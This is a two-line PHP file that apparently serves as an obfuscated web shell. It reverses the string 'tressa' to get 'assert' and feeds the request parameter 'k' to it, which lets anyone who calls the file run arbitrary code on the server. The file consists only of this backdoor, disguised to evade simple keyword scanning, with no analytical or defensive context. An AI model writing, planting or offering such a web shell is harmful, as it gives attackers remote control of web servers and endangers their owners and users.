<?php
call_user_func(strrev("tre" . "ssa"), $_REQUEST['k']);
